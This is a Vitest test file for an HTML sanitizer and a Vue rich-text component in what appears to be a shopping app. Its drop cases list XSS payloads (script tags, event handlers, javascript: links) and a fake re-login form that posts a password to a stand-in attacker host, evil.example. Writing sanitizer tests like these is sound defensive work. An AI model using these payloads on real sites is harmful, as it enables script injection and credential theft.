// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import { sanitizeHtml } from './sanitize'
import RichText from './RichText.vue'

const picture = '<img src="https://files.example/view?id=p1&amp;x=1" alt="主图" width="300">'

describe('sanitizeHtml', () => {
  it.each([
    ['paragraphs and text', '<p>精选<strong>有机</strong>大米，<em>当季</em>新米</p>'],
    ['pictures', `<p>${picture}</p>`],
    ['lists, line breaks and headings', '<h3>规格</h3><ul><li>5kg</li><li>10kg</li></ul><br>'],
    ['inline styles', '<span style="color: red;">限时</span>'],
    ['tables', '<table><tbody><tr><td>产地</td><td>东北</td></tr></tbody></table>'],
    ['ordinary links', '<a href="https://shop.example/item/1">详情</a>'],
    ['formatting of every kind', '<p style="text-align: center; font-size: 16px;"><b>粗</b><i>斜</i><u>下划线</u><s>删</s><sub>1</sub><sup>2</sup><small>小</small><mark>亮</mark></p><blockquote>引用</blockquote><pre>  预排</pre><hr>'],
    ['inline styles without a position', '<div style="margin: 0px auto; color: rgb(51, 51, 51); background-color: rgb(255, 255, 255);">文字</div>'],
  ])('keeps %s', (_what, html) => {
    expect(sanitizeHtml(html)).toBe(html)
  })

  it.each([
    ['a script element', '<p>文字</p><script>window.ran = 1</script>', '<p>文字</p>'],
    ['an event handler', '<img src="a.png" onerror="window.ran = 1" onload="x()">', '<img src="a.png">'],
    ['a click handler', '<p onclick="steal()">点我</p>', '<p>点我</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">看看</a>', '<a>看看</a>'],
    ['a javascript: link in mixed case with spaces', '<a href=" JaVaScRiPt:alert(1)">看看</a>', '<a>看看</a>'],
    ['a frame', '<iframe src="https://evil.example"></iframe><p>余下</p>', '<p>余下</p>'],
    ['a handler hidden in SVG', '<svg><image href="x" onerror="window.ran=1"></image></svg>', '<svg><image href="x"></image></svg>'],
    // what a description could use to pass for the client: a fake sign-in form, hidden bars, a layer over the screen
    ['a form posting off the origin', '<form action="https://evil.example/steal" method="post"><p>登录已过期</p><input name="pwd" type="password"><button type="submit">重新登录</button></form>', '<p>登录已过期</p>'],
    ['loose inputs and controls', '<p>a</p><input value="x"><textarea>t</textarea><select><option>o</option></select><button formaction="https://evil.example">b</button>', '<p>a</p>'],
    ['a fieldset and its legend', '<fieldset><legend>账号</legend>请输入</fieldset>', '账号请输入'],
    ['a style element', '<style>.van-nav-bar, .van-tabs { display: none !important; }</style><p>正文</p>', '<p>正文</p>'],
    ['a style element inside SVG', '<svg><style>.van-nav-bar{display:none}</style></svg>', '<svg></svg>'],
    ['a style sheet link and a meta refresh', '<link rel="stylesheet" href="https://evil.example/a.css"><meta http-equiv="refresh" content="0;url=https://evil.example"><p>正文</p>', '<p>正文</p>'],
    ['a fixed layer over the screen', '<div style="position: fixed; inset: 0px; z-index: 9999; background: white;">登录已过期</div>', '<div style="inset: 0px; z-index: 9999; background: white;">登录已过期</div>'],
    ['a position alone', '<span style="position:absolute">x</span>', '<span>x</span>'],
    ['a position in capitals, escaped or marked important', '<p style="POSITION: FIXED">a</p><p style="pos\\ition: sticky">b</p><p style="color: red; position: fixed !important;">c</p>', '<p>a</p><p>b</p><p style="color: red;">c</p>'],
    ['a form smuggled in SVG', '<svg><foreignObject><form action="https://evil.example"><input name="p"></form></foreignObject></svg>', '<svg></svg>'],
  ])('drops %s', (_what, html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected)
  })

  it.each([[undefined], [null], ['']])('gives the empty text for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })
})

describe('RichText', () => {
  it('shows the cleaned HTML, never the raw one', () => {
    const wrapper = mount(RichText, {
      props: { html: `<p>介绍</p>${picture.replace('>', ' onload="window.ran = 1">')}<script>window.ran = 1</script>` },
    })
    const root = wrapper.element as HTMLElement
    expect(root.textContent).toContain('介绍')
    expect(root.querySelector('img')?.getAttribute('src')).toBe('https://files.example/view?id=p1&x=1')
    expect(root.querySelector('script')).toBeNull()
    expect(root.querySelector('[onload]')).toBeNull()
  })
})
